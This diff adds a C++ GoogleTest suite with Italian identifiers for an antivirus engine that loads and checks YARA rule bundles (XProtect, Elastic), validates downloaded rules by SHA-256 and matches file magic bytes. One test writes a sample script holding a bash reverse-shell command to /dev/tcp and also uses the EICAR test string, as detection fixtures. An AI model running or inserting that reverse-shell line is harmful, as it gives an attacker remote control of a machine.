@@ -1,0 +1,238 @@
+#include "motore/Antivirus/MotoreAntivirus.h"
+
+#include <gtest/gtest.h>
+
+#include "motore/Antivirus/CartellaRegole.h"
+#include "motore/Antivirus/Impronte.h"
+#include "motore/Antivirus/InizioFile.h"
+#include "motore/Antivirus/RegoleDiProva.h"
+#include "motore/Antivirus/VerificaRegole.h"
+#include "piattaforma/Processo.h"
+
+namespace velto {
+namespace {
+namespace fs = std::filesystem;
+using prova::CartellaTemporanea;
+using prova::RisorseDiProva;
+using prova::scriviFile;
+using prova::scriviPacchetto;
+
+const std::string regoleApple = R"(
+private rule nascosta { condition: true }
+rule Mela_Uno { meta: description = "uno" strings: $a = "mela-uno" condition: $a }
+rule Mela_Due { strings: $a = "mela-due" condition: $a }
+)";
+const std::string regoleCopioni = R"(rule Copione_Uno { strings: $a = "copione-uno" condition: $a })";
+const std::string regoleElastic = R"(
+rule MacOS_Uno { meta: threat_name = "minaccia" strings: $a = "elastic-uno" condition: $a }
+private rule MacOS_Privata { condition: false }
+)";
+
+std::vector<std::string> nomi(const std::vector<RegolaTrovata>& r) {
+    std::vector<std::string> n;
+    for (const auto& x : r) n.push_back(x.nome);
+    return n;
+}
+
+std::vector<RegolaTrovata> esamina(const MotoreAntivirus& m, const std::string& testo) {
+    const auto* p = reinterpret_cast<const std::uint8_t*>(testo.data());
+    return m.esaminaMemoria(p, p + testo.size());
+}
+
+TEST(MotoreAntivirus, LePosizioniDelPacchettoELaVersione) {
+    RisorseDiProva r;
+    scriviPacchetto(r.radice() / "Library/Apple/System/Library/CoreServices/XProtect.bundle", regoleApple, "", "2");
+    scriviPacchetto(r.risorse() / "XProtect.bundle", regoleApple, "", "3");
+    auto m = MotoreAntivirus::crea();
+    ASSERT_TRUE(m);
+    EXPECT_EQ(m->versione(), "2");
+
+    scriviPacchetto(r.radice() / "var/protected/xprotect/XProtect.bundle", regoleApple, regoleCopioni, "5212");
+    m = MotoreAntivirus::crea();
+    ASSERT_TRUE(m);
+    EXPECT_EQ(m->versione(), "5212");
+    EXPECT_EQ(m->numeroRegole(), 3);   // the private rule is not counted
+    EXPECT_EQ(m->numeroElastic(), 0);
+    EXPECT_EQ(nomi(esamina(*m, "x copione-uno mela-uno")), (std::vector<std::string>{"Mela_Uno", "Copione_Uno"}));
+
+    // A bundle without a version string, or none at all.
+    fs::remove(r.radice() / "var/protected/xprotect/XProtect.bundle/Contents/Info.plist");
+    EXPECT_EQ(MotoreAntivirus::crea()->versione(), "?");
+    fs::remove_all(r.radice());
+    EXPECT_FALSE(MotoreAntivirus::crea());
+}
+
+TEST(MotoreAntivirus, LeRegoleDiElasticSoloSeIntegre) {
+    RisorseDiProva r;
+    scriviPacchetto(r.risorse() / "XProtect.bundle", regoleApple, regoleCopioni, "1");
+    scriviFile(r.risorse() / "elastic-macos.yar", regoleElastic);
+    const std::string scaricate = regoleElastic + R"(rule MacOS_Due { strings: $a = "elastic-due" condition: $a })";
+    scriviFile(RegoleAggiornate::fileElastic(), scaricate);
+
+    // Not recorded: the copy in the resources.
+    EXPECT_EQ(MotoreAntivirus::crea()->numeroElastic(), 1);
+    // Recorded with another digest: still the resources.
+    RegoleAggiornate::Stato stato;
+    stato.sha256Elastic = sha256Esadecimale(scaricate + " ");
+    RegoleAggiornate::salvaStato(stato);
+    EXPECT_FALSE(percorsoRegoleScaricate());
+    EXPECT_EQ(MotoreAntivirus::crea()->numeroElastic(), 1);
+    // Recorded as it is: the downloaded file.
+    stato.sha256Elastic = sha256Esadecimale(scaricate);
+    RegoleAggiornate::salvaStato(stato);
+    EXPECT_EQ(percorsoRegoleScaricate(), RegoleAggiornate::fileElastic());
+    auto m = MotoreAntivirus::crea();
+    EXPECT_EQ(m->numeroElastic(), 2);
+    EXPECT_EQ(m->numeroRegole(), 5);
+    EXPECT_EQ(esamina(*m, "elastic-uno"), (std::vector<RegolaTrovata>{{"MacOS_Uno", "minaccia"}}));
+}
+
+TEST(MotoreAntivirus, UnFileRottoCostaSoloLeSueRegole) {
+    struct Caso {
+        const char* come;
+        std::string elastic;
+        std::string apple;
+        int regole;   // -1: no engine
+    };
+    // An include of a file that would compile: refused all the same.
+    CartellaTemporanea t;
+    scriviFile(t / "valido.yar", "rule Incluso { condition: true }");
+    const std::string include = "include \"" + (t / "valido.yar").string() + "\"\n";
+    const Caso casi[] = {
+        {"sintassi", "rule rotta { condition: ", regoleApple, 3},
+        {"include", include + regoleElastic, regoleApple, 3},
+        {"modulo che questa libyara non ha", "import \"string\"\n" + regoleElastic, regoleApple, 3},
+        {"non UTF-8", "rule a { condition: true } \xff", regoleApple, 3},
+        {"Apple con include", regoleElastic, include + regoleApple, -1},
+        {"Apple rotto", regoleElastic, "rule { ", -1},
+        {"Apple non UTF-8 (saltato)", regoleElastic, "rule a { condition: true } \xfe", 2},
+    };
+    for (const Caso& c : casi) {
+        RisorseDiProva r;
+        scriviPacchetto(r.risorse() / "XProtect.bundle", c.apple, regoleCopioni, "1");
+        scriviFile(r.risorse() / "elastic-macos.yar", c.elastic);
+        const auto m = MotoreAntivirus::crea();
+        if (c.regole < 0) {
+            EXPECT_FALSE(m) << c.come;
+            continue;
+        }
+        ASSERT_TRUE(m) << c.come;
+        EXPECT_EQ(m->numeroRegole(), c.regole) << c.come;
+        if (c.regole == 3) {
+            EXPECT_EQ(m->numeroElastic(), 0) << c.come;
+            EXPECT_EQ(nomi(esamina(*m, "mela-due")), std::vector<std::string>{"Mela_Due"}) << c.come;
+        }
+    }
+}
+
+TEST(MotoreAntivirus, PulisceSoloLeVecchieCacheDelleRegole) {
+    RisorseDiProva r;
+    scriviPacchetto(r.risorse() / "XProtect.bundle", regoleApple, "", "1");
+    const fs::path cache = luoghi().cacheApp();
+    scriviFile(cache / "regole-vecchie.bin", "x");
+    scriviFile(cache / "regole-cartella/dentro", "x");
+    scriviFile(cache / "altro.bin", "x");
+    ASSERT_TRUE(MotoreAntivirus::crea(false));
+    EXPECT_TRUE(fs::exists(cache / "regole-vecchie.bin"));
+    ASSERT_TRUE(MotoreAntivirus::crea(true));
+    EXPECT_FALSE(fs::exists(cache / "regole-vecchie.bin"));
+    EXPECT_FALSE(fs::exists(cache / "regole-cartella"));
+    EXPECT_TRUE(fs::exists(cache / "altro.bin"));
+}
+
+TEST(MotoreAntivirus, LaDescrizioneDaiMetadati) {
+    RisorseDiProva r;
+    scriviPacchetto(r.risorse() / "XProtect.bundle", R"(
+rule A { meta: threat_name = "t" description = "d" condition: true }
+rule B { meta: description = "d" threat_name = "t" condition: true }
+rule C { meta: threat_name = "t" condition: true }
+rule D { meta: autore = "x" versione = 3 condition: true }
+rule E { meta: description = "prima" description = "seconda" condition: true }
+)", "", "1");
+    const auto m = MotoreAntivirus::crea();
+    ASSERT_TRUE(m);
+    EXPECT_EQ(esamina(*m, "x"), (std::vector<RegolaTrovata>{{"A", "d"}, {"B", "d"}, {"C", "t"}, {"D", ""},
+                                                             {"E", "seconda"}}));
+    EXPECT_TRUE(esamina(*m, "").empty());
+    EXPECT_TRUE(m->esaminaMemoria(nullptr, nullptr).empty());
+}
+
+TEST(MotoreAntivirus, IFileDiRegoleNonSiEsaminanoSeNonSonoProgrammi) {
+    RisorseDiProva r;
+    scriviPacchetto(r.risorse() / "XProtect.bundle", R"(rule Trovato { strings: $a = "segno" condition: $a })", "", "1");
+    const auto m = MotoreAntivirus::crea();
+    ASSERT_TRUE(m);
+    CartellaTemporanea t;
+    scriviFile(t / "copione.yara", "#!/bin/sh\nsegno\n");
+    scriviFile(t / "regole.YAR", "rule x { strings: $a = \"segno\" }");
+    scriviFile(t / "testo.txt", "segno");
+    EXPECT_EQ(nomi(m->esaminaFile((t / "copione.yara").string())), std::vector<std::string>{"Trovato"});
+    EXPECT_TRUE(m->esaminaFile((t / "regole.YAR").string()).empty());
+    EXPECT_EQ(nomi(m->esaminaFile((t / "testo.txt").string())), std::vector<std::string>{"Trovato"});
+    EXPECT_TRUE(m->esaminaFile((t / "manca").string()).empty());
+}
+
+TEST(InizioFile, ProgrammiEArchivi) {
+    auto b = [](std::initializer_list<int> v) {
+        std::vector<std::uint8_t> r;
+        for (int x : v) r.push_back(static_cast<std::uint8_t>(x));
+        return r;
+    };
+    EXPECT_TRUE(iniziaComeProgramma(b({0xCF, 0xFA, 0xED, 0xFE, 7})));
+    EXPECT_TRUE(iniziaComeProgramma(b({0xCA, 0xFE, 0xBA, 0xBE})));
+    EXPECT_TRUE(iniziaComeProgramma(b({'#', '!'})));
+    EXPECT_FALSE(iniziaComeProgramma(b({0xCF, 0xFA, 0xED})));
+    EXPECT_FALSE(iniziaComeProgramma(b({'r', 'u', 'l', 'e'})));
+
+    EXPECT_TRUE(iniziaComeArchivio(b({0x50, 0x4B, 0x03, 0x04})));
+    EXPECT_TRUE(iniziaComeArchivio(b({0x1F, 0x8B})));
+    EXPECT_TRUE(iniziaComeArchivio(b({0x78, 0x61, 0x72, 0x21})));
+    EXPECT_FALSE(iniziaComeArchivio(b({0x50, 0x4B, 0x03})));
+    std::vector<std::uint8_t> tar(300, 0);
+    std::copy_n("ustar", 5, tar.begin() + 257);
+    EXPECT_TRUE(iniziaComeArchivio(tar));
+    tar.resize(262);
+    EXPECT_FALSE(iniziaComeArchivio(tar));
+
+    CartellaTemporanea t;
+    scriviFile(t / "uno", "#");
+    scriviFile(t / "tre", "#!x");
+    scriviFile(t / "macho", std::string("\xCF\xFA\xED\xFE", 4));
+    EXPECT_FALSE(fileIniziaComeProgramma((t / "uno").string()));
+    EXPECT_TRUE(fileIniziaComeProgramma((t / "tre").string()));
+    EXPECT_TRUE(fileIniziaComeProgramma((t / "macho").string()));
+    EXPECT_FALSE(fileIniziaComeProgramma((t / "manca").string()));
+}
+
+// The rules Velto installs compile, and they match as the yara tool matches them.
+TEST(RegoleDiVelto, CompilanoETrovanoComeYara) {
+    prova::LuoghiDiProva l;   // the build's own resources
+    const auto m = MotoreAntivirus::crea();
+    ASSERT_TRUE(m);
+    EXPECT_EQ(m->versione(), "1.0");
+    EXPECT_GT(m->numeroElastic(), 0);
+
+    CartellaTemporanea t;
+    scriviFile(t / "eicar.com", prova::eicar() + "\r\n");
+    scriviFile(t / "innocuo.txt", "buongiorno");
+    scriviFile(t / "shell.sh", "#!/bin/bash\nbash -i >& /dev/tcp/10.0.0.1/4444 0>&1\n");
+    const fs::path regole = luoghi().risorse / "XProtect.bundle/Contents/Resources";
+    for (const char* nome : {"eicar.com", "innocuo.txt", "shell.sh"}) {
+        const std::string file = (t / nome).string();
+        std::string attese;
+        for (const fs::path& r : {regole / "XProtect.yara", regole / "XPScripts.yr"}) {
+            RichiestaProcesso p;
+            p.eseguibile = "/usr/bin/yara";
+            p.argomenti = {"--no-warnings", r.string(), file};
+            attese += eseguiProcesso(p).uscita;
+        }
+        std::string nostre;
+        for (const auto& x : m->esaminaFile(file)) nostre += x.nome + " " + file + "\n";
+        EXPECT_EQ(nostre, attese) << nome;
+    }
+    EXPECT_EQ(m->esaminaFile((t / "eicar.com").string()),
+              (std::vector<RegolaTrovata>{{"EICAR", "File di prova EICAR (innocuo)"}}));
+}
+
+}  // namespace
+}  // namespace velto
